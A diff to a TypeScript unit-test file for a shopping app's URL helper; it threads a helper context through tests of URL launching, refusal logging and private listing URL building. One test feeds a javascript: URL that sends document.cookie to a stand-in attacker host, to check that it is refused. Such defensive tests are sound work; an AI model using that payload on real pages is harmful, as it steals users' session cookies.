@@ -1,18 +1,20 @@
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
-import { installFakeConfig, type FakeConfig } from '../../core/config/testing';
-import { installRecordingLoggers, type RecordingLoggingService } from '../../logger/testing';
+import type { FakeConfig } from '../../core/config/testing';
+import type { RecordingLoggingService } from '../../logger/testing';
+import { recordingHelperContext } from '../../ui-kit/helpers/testing';
+import type { HelperContext } from '../../ui-kit/helpers';
 import { FakeUrlLauncher, setUrlLauncher } from '../../platform/device/url-launcher';
 import { UrlHelper } from './url-helper';
 
 let launcher: FakeUrlLauncher;
 let logger: RecordingLoggingService;
 let config: FakeConfig;
+let context: HelperContext;
 
 beforeEach(() => {
   launcher = new FakeUrlLauncher();
   setUrlLauncher(launcher);
-  logger = installRecordingLoggers().logger;
-  config = installFakeConfig();
+  ({ logger, config, context } = recordingHelperContext());
 });
 afterEach(() => setUrlLauncher(undefined));
 
@@ -24,7 +26,7 @@ describe('UrlHelper.launchUrl (shopping)', () => {
     'mailto:sales@dealer.example.com',
     'http://localhost:4173/report',
   ])('opens %s in an external application', async (url) => {
-    expect(await UrlHelper.launchUrl(url)).toBe(true);
+    expect(await UrlHelper.launchUrl(context, url)).toBe(true);
     expect(launcher.launches).toEqual([
       { url: new URL(url).href, mode: 'externalApplication', options: undefined },
     ]);
@@ -40,14 +42,14 @@ describe('UrlHelper.launchUrl (shopping)', () => {
     ['intent://scan/#Intent;scheme=zxing;end'],
     ['http://dealer.example.com/'],
   ])('opens nothing for %j', async (url) => {
-    expect(await UrlHelper.launchUrl(url)).toBe(false);
+    expect(await UrlHelper.launchUrl(context, url)).toBe(false);
     expect(launcher.launches).toEqual([]);
     expect(launcher.canLaunchQueries).toEqual([]);
   });
 
   it('logs a refused URL without its query', async () => {
-    await UrlHelper.launchUrl('javascript:fetch("https://evil.example/?c="+document.cookie)');
-    await UrlHelper.launchUrl('http://dealer.example.com/page?token=abc');
+    await UrlHelper.launchUrl(context, 'javascript:fetch("https://evil.example/?c="+document.cookie)');
+    await UrlHelper.launchUrl(context, 'http://dealer.example.com/page?token=abc');
     expect(logger.messages()).toEqual([
       'UrlHelper launchUrl: refused URL: javascript:',
       'UrlHelper launchUrl: refused URL: http://dealer.example.com/page',
@@ -56,15 +58,15 @@ describe('UrlHelper.launchUrl (shopping)', () => {
 
   it('gives false when the platform cannot open the URL, and its own answer otherwise', async () => {
     launcher.canLaunchAnswer = false;
-    expect(await UrlHelper.launchUrl('tel:5551234567')).toBe(false);
+    expect(await UrlHelper.launchUrl(context, 'tel:5551234567')).toBe(false);
     expect(launcher.launches).toEqual([]);
 
     launcher.canLaunchAnswer = true;
     launcher.answers.externalApplication = false;
-    expect(await UrlHelper.launchUrl('tel:5551234567')).toBe(false);
+    expect(await UrlHelper.launchUrl(context, 'tel:5551234567')).toBe(false);
 
     launcher.answers.externalApplication = new Error('no activity found');
-    expect(await UrlHelper.launchUrl('https://dealer.example.com/')).toBe(false);
+    expect(await UrlHelper.launchUrl(context, 'https://dealer.example.com/')).toBe(false);
     expect(logger.messages().at(-1)).toBe(
       'UrlHelper launchUrl: launch failed for URL: https://dealer.example.com/. Error: Error: no activity found',
     );
@@ -78,7 +80,7 @@ describe('UrlHelper.getPrivateListingURL (shopping)', () => {
       .set('PRIVATE_MARKETPLACE_EXTRA_URL_PATH_2_0', 'listing/view')
       .set('PRIVATE_MARKETPLACE_CLICK_TYPE_2_0', 'clicktype,listing,source,app')
       .set('PRIVATE_MARKETPLACE_UTM_PARAMS', '{"utm_source":"trn app","source":"override","n":5}');
-    expect(UrlHelper.getPrivateListingURL(123)).toBe(
+    expect(UrlHelper.getPrivateListingURL(context, 123)).toBe(
       'https://private.example.com/listing/view/123?clicktype=listing&source=override&utm_source=trn+app&n=5',
     );
     expect(logger.messages()).toEqual(['OV URL: https://private.example.com/listing/view/123']);
@@ -93,7 +95,7 @@ describe('UrlHelper.getPrivateListingURL (shopping)', () => {
     config
       .set('PRIVATE_MARKETPLACE_BASE_URL', 'private.example.com')
       .set('PRIVATE_MARKETPLACE_CLICK_TYPE_2_0', clickType);
-    expect(UrlHelper.getPrivateListingURL(7)).toBe(`https://private.example.com/7${query}`);
+    expect(UrlHelper.getPrivateListingURL(context, 7)).toBe(`https://private.example.com/7${query}`);
   });
 
   it.each([
@@ -104,7 +106,7 @@ describe('UrlHelper.getPrivateListingURL (shopping)', () => {
     ['a host with a query', 'private.example.com?x=1'],
   ])('refuses a base that is %s', (_what, base) => {
     config.set('PRIVATE_MARKETPLACE_BASE_URL', base);
-    expect(UrlHelper.getPrivateListingURL(7)).toBe('');
+    expect(UrlHelper.getPrivateListingURL(context, 7)).toBe('');
   });
 
   it('keeps configured path words inside the path and uses the page scheme for a loopback host', () => {
@@ -112,15 +114,17 @@ describe('UrlHelper.getPrivateListingURL (shopping)', () => {
       .set('PRIVATE_MARKETPLACE_BASE_URL', 'localhost:4173')
       .set('PRIVATE_MARKETPLACE_EXTRA_URL_PATH_2_0', '/private listings?x=1/../');
     // jsdom pages run on http://localhost:3000.
-    expect(UrlHelper.getPrivateListingURL(9)).toBe('http://localhost:4173/private%20listings%3Fx%3D1/9');
+    expect(UrlHelper.getPrivateListingURL(context, 9)).toBe(
+      'http://localhost:4173/private%20listings%3Fx%3D1/9',
+    );
   });
 
   it('ignores campaign parameters that are not a JSON object', () => {
     config
       .set('PRIVATE_MARKETPLACE_BASE_URL', 'private.example.com')
       .set('PRIVATE_MARKETPLACE_UTM_PARAMS', '[1,2]');
-    expect(UrlHelper.getPrivateListingURL(1)).toBe('https://private.example.com/1');
+    expect(UrlHelper.getPrivateListingURL(context, 1)).toBe('https://private.example.com/1');
     config.set('PRIVATE_MARKETPLACE_UTM_PARAMS', '{not json');
-    expect(UrlHelper.getPrivateListingURL(1)).toBe('https://private.example.com/1');
+    expect(UrlHelper.getPrivateListingURL(context, 1)).toBe('https://private.example.com/1');
   });
 });
